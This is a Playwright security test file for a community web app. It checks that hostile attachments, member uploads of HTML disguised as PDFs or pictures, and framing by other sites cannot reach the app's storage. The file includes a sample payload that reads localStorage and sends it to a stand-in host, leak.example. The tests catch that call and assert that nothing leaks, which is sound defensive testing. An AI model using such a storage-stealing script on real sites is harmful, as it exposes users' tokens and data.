// Files and frames at the app's edges, as a hostile member or site would try them: a document
// whose host answers a web page, a member's upload of HTML named as a PDF, and a site that frames
// the app. None of them gets at the app's storage or draws over its pages.
import type { BrowserContext, Page } from '@playwright/test'
import { expect, test } from './fixtures'
import { BUILD_ORIGIN, DIST_DIR, serveDir } from './stand'
import { DEMO_ACCOUNTS, demoToken, signInWithStoredToken, toast, topPage } from './steps'

const LEAK = 'http://leak.example'
const REFUSED = '无法打开该文件'

/** A web page that reads the app's storage, where it can, and sends what it read to an outside site. */
const THIEF = `<!doctype html><html><body><h1>发票</h1><script>
  let read = 'no-storage'
  try { read = JSON.stringify(Object.fromEntries(Object.entries(localStorage))) } catch (e) { read = 'denied' }
  try { read += '|opener:' + JSON.stringify(Object.keys(window.opener.localStorage)) } catch (e) { read += '|opener:denied' }
  new Image().src = '${LEAK}/steal?d=' + encodeURIComponent(read)
</script></body></html>`

/** Taps `tap` and expects the browser's own viewer to open in a new tab (a blob address), then closes it. */
async function opensViewer(context: BrowserContext, tap: () => Promise<void>) {
  const tab = context.waitForEvent('page')
  await tap()
  const viewer = await tab
  expect(viewer.url()).toMatch(/^blob:/)
  await viewer.close()
}

/** What reached the outside site: one entry per report a page sent it. */
async function watchLeaks(context: BrowserContext): Promise<string[]> {
  const reports: string[] = []
  await context.route(`${LEAK}/**`, (route) => {
    reports.push(new URL(route.request().url()).searchParams.get('d') ?? '')
    return route.fulfill({ status: 204 })
  })
  return reports
}

test.describe('a downloaded document', () => {
  test('a topic attachment that answers a web page is not opened and reads nothing of the app', async ({ page, context, openApp, appUrl, sandboxUrl }) => {
    await signInWithStoredToken(page, appUrl, sandboxUrl, DEMO_ACCOUNTS.xiaoxi.mobile)
    const leaks = await watchLeaks(context)
    // the attachment's host answers a page instead of the PDF, under the PDF's own type
    await context.route('**/storage/community/opening-guide.pdf', (route) => route.fulfill({ contentType: 'application/pdf', body: THIEF }))
    // the picture beside it is kept on its way, so the toast is the document's own
    await context.route('**/storage/community/opening-checklist.png', () => {})
    await openApp(page, '/association/pages/talkDetail?id=3')
    const tabs: Page[] = []
    context.on('page', (p) => tabs.push(p))

    await topPage(page).getByRole('button', { name: '下载附件' }).click()
    await expect(toast(page)).toHaveText(REFUSED)
    await page.screenshot({ path: '/tmp/sec-docs-attachment-refused.png' })
    expect(tabs).toEqual([])
    expect(leaks).toEqual([])
  })

  test('the same attachment as a real PDF still opens in the browser viewer', async ({ page, context, openApp }) => {
    await openApp(page, '/association/pages/talkDetail?id=3')
    await opensViewer(context, () => topPage(page).getByRole('button', { name: '下载附件' }).click())
  })
})

test.describe('a topic attachment', () => {
  const PICTURE = '**/storage/community/opening-checklist.png'
  const PDF = '**/storage/community/opening-guide.pdf'
  /** the topic's two attachments: one is kept on its way (never answered), so what is told is the other's */
  const onlyThe = (context: BrowserContext, kept: string) => context.route(kept, () => {})

  test('a PDF opens in a new tab and says so', async ({ page, context, openApp }) => {
    await onlyThe(context, PICTURE)
    await openApp(page, '/association/pages/talkDetail?id=3')
    await opensViewer(context, () => topPage(page).getByRole('button', { name: '下载附件' }).click())
    await expect(toast(page)).toHaveText('文件已在新页面打开')
  })

  test('a PDF whose tab the browser blocks says the opening failed', async ({ page, context, openApp }) => {
    await page.addInitScript(() => {
      window.open = () => null
    })
    await onlyThe(context, PICTURE)
    await openApp(page, '/association/pages/talkDetail?id=3')
    await topPage(page).getByRole('button', { name: '下载附件' }).click()
    await expect(toast(page)).toHaveText('文件打开失败')
  })

  test('a picture is shown in the preview and says so, nothing saved', async ({ page, context, openApp }) => {
    await onlyThe(context, PDF)
    await openApp(page, '/association/pages/talkDetail?id=3')
    const downloads: string[] = []
    page.on('download', (d) => downloads.push(d.suggestedFilename()))
    await topPage(page).getByRole('button', { name: '下载附件' }).click()
    await expect(page.locator('.van-image-preview').getByRole('img')).toBeVisible()
    await expect(toast(page)).toHaveText('图片已打开预览')
    await page.screenshot({ path: '/tmp/sec-docs-attachment-picture.png' })
    expect(downloads).toEqual([])
  })

  test('a web page named as a picture is neither saved nor shown', async ({ page, context, openApp }) => {
    await onlyThe(context, PDF)
    await context.route(PICTURE, (route) => route.fulfill({ contentType: 'image/png', body: THIEF }))
    const leaks = await watchLeaks(context)
    await openApp(page, '/association/pages/talkDetail?id=3')
    const downloads: string[] = []
    page.on('download', (d) => downloads.push(d.suggestedFilename()))
    await topPage(page).getByRole('button', { name: '下载附件' }).click()
    await expect(toast(page)).toHaveText(REFUSED)
    await expect(page.locator('.van-image-preview')).toHaveCount(0)
    expect(downloads).toEqual([])
    expect(leaks).toEqual([])
  })
})

test.describe('a member\'s upload', () => {
  /** Uploads `body` as `name` through the app's upload service, as any member can; answers its address. */
  async function upload(sandboxUrl: string, name: string, type: string, body: string): Promise<string> {
    const { token } = await demoToken(sandboxUrl, DEMO_ACCOUNTS.yiming.mobile)
    const form = new FormData()
    form.append('group', 'ugc')
    form.append('file', new Blob([body], { type }), name)
    const res = await fetch(`${sandboxUrl}/main/file/api/upload`, { method: 'POST', headers: { Authorization: token }, body: form })
    return ((await res.json()) as { data: { fullurl: string } }).data.fullurl
  }

  test('HTML named 发票.pdf is neither framed as an operator page nor run; a real PDF upload opens', async ({ page, context, openApp, appUrl, sandboxUrl }) => {
    await signInWithStoredToken(page, appUrl, sandboxUrl, DEMO_ACCOUNTS.xiaoxi.mobile)
    const leaks = await watchLeaks(context)
    const fake = await upload(sandboxUrl, '发票.pdf', 'application/pdf', THIEF)
    expect(new URL(fake).origin).toBe(sandboxUrl)

    await openApp(page, `/pages/public/webview?url=${encodeURIComponent(fake)}`)
    const top = topPage(page)
    // named in the bar like an outside site, and offered as a file: no frame runs it
    await expect(top.locator('.su-navbar').getByText(new URL(sandboxUrl).host, { exact: true })).toBeVisible()
    const file = top.getByRole('region', { name: '用户上传的文件' })
    await expect(file).toContainText('发票.pdf')
    await expect(top.locator('iframe')).toHaveCount(0)
    await page.screenshot({ path: '/tmp/sec-docs-upload-file.png' })
    const tabs: Page[] = []
    context.on('page', (p) => tabs.push(p))
    await file.getByRole('button', { name: '打开文件' }).click()
    await expect(toast(page)).toHaveText(REFUSED)
    expect(tabs).toEqual([])
    expect(leaks).toEqual([])

    const real = await upload(sandboxUrl, '合同.pdf', 'application/pdf', '%PDF-1.4\n1 0 obj << /Type /Catalog >> endobj\ntrailer << /Root 1 0 R >>\n%%EOF\n')
    await openApp(page, `/pages/public/webview?url=${encodeURIComponent(real)}`)
    await opensViewer(context, () => topPage(page).getByRole('button', { name: '打开文件' }).click())
  })
})

test.describe('another site framing the app', () => {
  /** The outside site's page that frames `app` (the stand-in's machine under another name). */
  const framingPage = (sandboxUrl: string, app: string) =>
    `${sandboxUrl.replace('127.0.0.1', 'localhost')}/static-host/outside/frames-app.html?app=${encodeURIComponent(app)}`

  test('the web server\'s headers keep the app out of the frame', async ({ page, appUrl, sandboxUrl, allowErrors }) => {
    allowErrors(/Refused to (display|frame)|frame-ancestors|X-Frame-Options/)
    const answer = page.waitForResponse(`${appUrl}/`)
    const refused = page.waitForEvent('console', (m) => m.type() === 'error' && /frame-ancestors/.test(m.text()))
    await page.goto(framingPage(sandboxUrl, `${appUrl}/#/pages/index/home`))
    const headers = (await answer).headers()
    expect(headers['content-security-policy']).toContain("frame-ancestors 'self'")
    expect(headers['x-frame-options']).toBe('SAMEORIGIN')
    // the browser refuses the frame, so no byte of the app is drawn there
    await refused
    await expect(page.frameLocator('iframe[title="应用"]').locator('#app')).toHaveCount(0)
  })

  test('served without those headers, the framed app draws no page and offers to open itself', async ({ page, context, sandboxUrl }) => {
    const bare = await serveDir(DIST_DIR, { from: BUILD_ORIGIN, to: sandboxUrl }, { headers: false })
    try {
      await page.goto(framingPage(sandboxUrl, `${bare.url}/#/pages/index/home`))
      const app = page.frameLocator('iframe[title="应用"]')
      await expect(app.getByRole('alert')).toContainText('本应用不能在其他网站的页面中使用')
      await expect(app.locator('.page-frame')).toHaveCount(0)
      await expect(app.locator('#app-splash')).toHaveCount(0)
      await page.screenshot({ path: '/tmp/sec-docs-framed.png' })

      const opened = context.waitForEvent('page')
      await app.getByRole('link', { name: '在新窗口中打开' }).click()
      const own = await opened
      expect(own.url()).toBe(`${bare.url}/#/pages/index/home`)
      await expect(topPage(own)).toHaveAttribute('data-page', 'pages/index/home')
      await own.close()
    } finally {
      await bare.close()
    }
  })
})
